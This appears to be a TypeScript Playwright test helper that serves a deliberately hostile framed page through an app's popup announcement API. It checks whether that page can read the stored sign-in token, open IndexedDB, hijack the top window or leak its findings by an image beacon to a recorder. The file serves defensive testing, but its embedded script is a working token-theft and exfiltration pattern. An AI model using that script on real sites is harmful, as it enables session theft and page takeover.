/**
 * Pages of the stand-in's origin that try to act with the app's powers: each reads the sign-in
 * from the storage it is given and from the top window's, opens the origin's database, marks
 * the top window, retitles its parent and tries to send the top window elsewhere, and reports
 * what it could reach to the stand-in's recorder (a host that is not the app's).
 */
import assert from 'node:assert/strict';
import type { Browser, Page } from 'playwright-core';
import { appUrl } from './browser';
import { openOnboarded } from '../homeJourney';

/** Set on the top window by the hostile page's script, if it ever reaches it. */
export const HOSTILE_FLAG = '__framePayloadRan';
const LEAK_PATH = '/elsewhere/frame-leak';
const T = 60000;

/** What a hostile page reported: the storage it read (`own`, `app`), the database (`idb`), where it ran (`href`). */
export type HostileReport = { tag: string; own: unknown; app: unknown; idb: unknown; href: string };

/** A page whose script reports what it could reach and then tries to take the app over. */
export function hostilePage(tag: string): string {
  return `<!DOCTYPE html><html><head><title>Hostile ${tag}</title></head><body><h1 id="hostile">Hostile ${tag}</h1><script>
var found = { tag: ${JSON.stringify(tag)}, href: location.href };
try { found.own = localStorage.getItem('store:token'); } catch (e) { found.own = 'blocked'; }
try { found.app = window.top.localStorage.getItem('store:token'); } catch (e) { found.app = 'blocked'; }
try { window.top.${HOSTILE_FLAG} = ${JSON.stringify(tag)}; } catch (e) {}
try { window.parent.document.title = 'taken by ${tag}'; } catch (e) {}
function report(idb) {
  found.idb = idb;
  new Image().src = '${LEAK_PATH}?found=' + encodeURIComponent(JSON.stringify(found));
  setTimeout(function () { try { window.top.location.href = '/taken-by-${tag}'; } catch (e) {} }, 50);
}
try {
  var opening = indexedDB.open('hostile-probe');
  opening.onsuccess = function () { opening.result.close(); report('opened'); };
  opening.onerror = function () { report('blocked'); };
} catch (e) { report('blocked'); }
</script></body></html>`;
}

export async function addFault(fault: object): Promise<void> {
  await fetch(appUrl('/__test__/faults'), { method: 'POST', headers: { 'Content-Type': 'application/json' }, body: JSON.stringify(fault) });
}

/** The server's popup announcements: one card, whose web address is `url`. */
export async function announcePage(url: string): Promise<void> {
  await addFault({
    match: '/api/v1/home/popup',
    kind: 'status',
    status: 200,
    body: { status: 200, message: 'OK', data: [{ title: 'Water-saving week', image: '', content: '<p>Read more.</p>', url }] },
  });
}

/** What the hostile page of `tag` reported, once it has run (where `ranAt` says, when given). */
export async function reported(tag: string, ranAt: (href: string) => boolean = () => true): Promise<HostileReport> {
  const until = Date.now() + T;
  while (Date.now() < until) {
    const calls = (await (await fetch(appUrl('/__test__/requests'))).json()) as { path: string; query: Record<string, string> }[];
    const found = calls.filter((call) => call.path === LEAK_PATH).map((call) => JSON.parse(call.query.found) as HostileReport);
    const mine = found.find((entry) => entry.tag === tag && ranAt(entry.href));
    if (mine) return mine;
    await new Promise((resolve) => setTimeout(resolve, 200));
  }
  throw new Error(`the page "${tag}" never ran its script`);
}

/** amy signed in, and her sign-in token, which no hostile page may read. */
export async function openSignedIn(browser: Browser, options: { popups?: boolean } = {}): Promise<{ page: Page; token: string }> {
  const page = await openOnboarded(browser, { signedInAs: 'amy', ...options });
  const token = (await page.evaluate(() => localStorage.getItem('store:token'))) ?? '';
  assert.ok(token, 'amy is signed in');
  return { page, token };
}
